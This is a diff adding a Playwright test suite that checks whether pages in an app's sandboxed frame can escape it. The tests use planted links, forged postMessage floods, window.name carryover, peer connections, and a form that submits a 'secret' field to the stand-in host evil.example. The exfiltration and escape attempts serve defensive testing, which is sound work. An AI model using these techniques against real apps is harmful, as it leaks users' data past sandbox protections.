@@ -1,0 +1,140 @@
+import { expect, type Page, test } from '@playwright/test';
+import { ASSETS, loginMain, openActivity, pageCount, systemBack, topFrame } from './support';
+
+/** A host that must never be reached: every request to it is answered here and counted. */
+async function watchEvil(page: Page): Promise<string[]> {
+  const seen: string[] = [];
+  await page.context().route('**://evil.example/**', (route) => {
+    seen.push(route.request().url());
+    return route.fulfill({ status: 204 });
+  });
+  return seen;
+}
+
+/** Runs `script` as a script of the page shown in the top frame. */
+const inPage = <T>(page: Page, script: () => T | Promise<T>) =>
+  topFrame(page).locator('body').evaluate(script);
+
+test.describe('a page of the app cannot leave its sandbox', () => {
+  test("a link to the app's origin written with two slashes loads in the sandbox, in no window", async ({
+    page,
+    context,
+    baseURL,
+  }) => {
+    const windows: string[] = [];
+    context.on('page', (opened) => windows.push(opened.url()));
+    await openActivity(page, 'Calculator');
+    await expect(topFrame(page).getByRole('button', { name: 'Equals' })).toBeVisible();
+    const address = `${baseURL}/${ASSETS.aboutUs}`;
+    await topFrame(page)
+      .locator('body')
+      .evaluate((body, href) => {
+        const link = document.createElement('a');
+        link.textContent = 'Planted';
+        link.href = href;
+        body.prepend(link);
+      }, address);
+    await topFrame(page).getByRole('link', { name: 'Planted' }).tap();
+    // The page the address names loads in the view, in an origin of its own.
+    await expect(topFrame(page).getByRole('heading', { name: 'Corvath Sports' })).toBeVisible();
+    expect(await inPage(page, () => window.origin)).toBe('null');
+    expect(windows).toEqual([]);
+  });
+
+  test("forged reports and a script's own clicks open nothing, throw nothing, and back still works", async ({
+    page,
+  }) => {
+    const errors: string[] = [];
+    page.on('pageerror', (error) => errors.push(error.message));
+    await openActivity(page, 'Calculator');
+    await expect(topFrame(page).getByRole('button', { name: 'Equals' })).toBeVisible();
+    const layers = await pageCount(page);
+    await inPage(page, () => {
+      const post = (report: unknown) =>
+        parent.postMessage({ channel: 'corvath-own-page', report }, '*');
+      const about = 'veltraV3://custompage_1654771305_e04078af6f';
+      for (let i = 0; i < 200; i++) post({ kind: 'request', url: about, load: 'push' });
+      for (let i = 0; i < 5_000; i++) post({ kind: 'stepped', url: `${location.href}#${i}` });
+      for (let i = 0; i < 2_000; i++) post({ kind: 'request', url: { nested: i }, load: 7 });
+      // A port of the page's own, handed over as the bridge hands over its own.
+      const { port1, port2 } = new MessageChannel();
+      parent.postMessage(
+        { channel: 'corvath-own-page', hello: { kind: 'ready', page: 'p', href: location.href } },
+        '*',
+        [port2],
+      );
+      for (let i = 0; i < 50; i++) port1.postMessage({ kind: 'request', url: about, load: 'push' });
+      // The page clicks an in-app link itself, with no one's finger on it.
+      const link = document.createElement('a');
+      link.href = about;
+      document.body.append(link);
+      link.click();
+    });
+    // What a user does afterwards still works: a tap in the page, then back.
+    const calculator = topFrame(page);
+    for (const name of ['7', 'Add', '5', 'Equals'])
+      await calculator.getByRole('button', { name, exact: true }).tap();
+    await expect(calculator.getByRole('status')).toHaveText('12');
+    expect(await pageCount(page)).toBe(layers);
+    await systemBack(page);
+    await expect(loginMain(page)).toBeVisible();
+    expect(errors).toEqual([]);
+  });
+
+  test("the frame's name carries nothing from one page to the next", async ({ page }) => {
+    await openActivity(page, 'About Us');
+    await expect(topFrame(page).getByRole('heading', { name: 'Corvath Sports' })).toBeVisible();
+    await inPage(page, () => {
+      window.name = 'secret';
+      location.href = 'team.html';
+    });
+    await expect(topFrame(page).getByRole('heading', { name: 'Meet the team' })).toBeVisible();
+    expect(await inPage(page, () => window.name)).toBe('');
+  });
+
+  test('no form, no script and no peer connection of a page carries its data out', async ({
+    page,
+  }) => {
+    const reached = await watchEvil(page);
+    await openActivity(page, 'Calculator');
+    await expect(topFrame(page).getByRole('button', { name: 'Equals' })).toBeVisible();
+    const outcome = await inPage(page, async () => {
+      const refused = new Promise<string>((resolve) => {
+        document.addEventListener('securitypolicyviolation', (event) =>
+          resolve(event.effectiveDirective),
+        );
+        setTimeout(() => resolve('nothing in 5 s'), 5_000);
+      });
+      const form = document.createElement('form');
+      form.action = 'https://evil.example/form';
+      const field = document.createElement('input');
+      field.name = 'secret';
+      field.value = 'kept';
+      form.append(field);
+      document.body.append(form);
+      form.submit();
+      const nested = document.createElement('iframe');
+      document.body.append(nested);
+      const kinds = [() => window, () => nested.contentWindow, () => window.frames[0]].map(
+        (win) => {
+          try {
+            return typeof (win() as unknown as Record<string, unknown>).RTCPeerConnection;
+          } catch {
+            return 'unreachable';
+          }
+        },
+      );
+      return { refused: await refused, kinds };
+    });
+    expect(outcome).toEqual({
+      refused: 'form-action',
+      kinds: [
+        'undefined',
+        expect.stringMatching(/^(undefined|unreachable)$/),
+        expect.stringMatching(/^(undefined|unreachable)$/),
+      ],
+    });
+    await expect(topFrame(page).getByRole('button', { name: 'Equals' })).toBeVisible();
+    expect(reached).toEqual([]);
+  });
+});
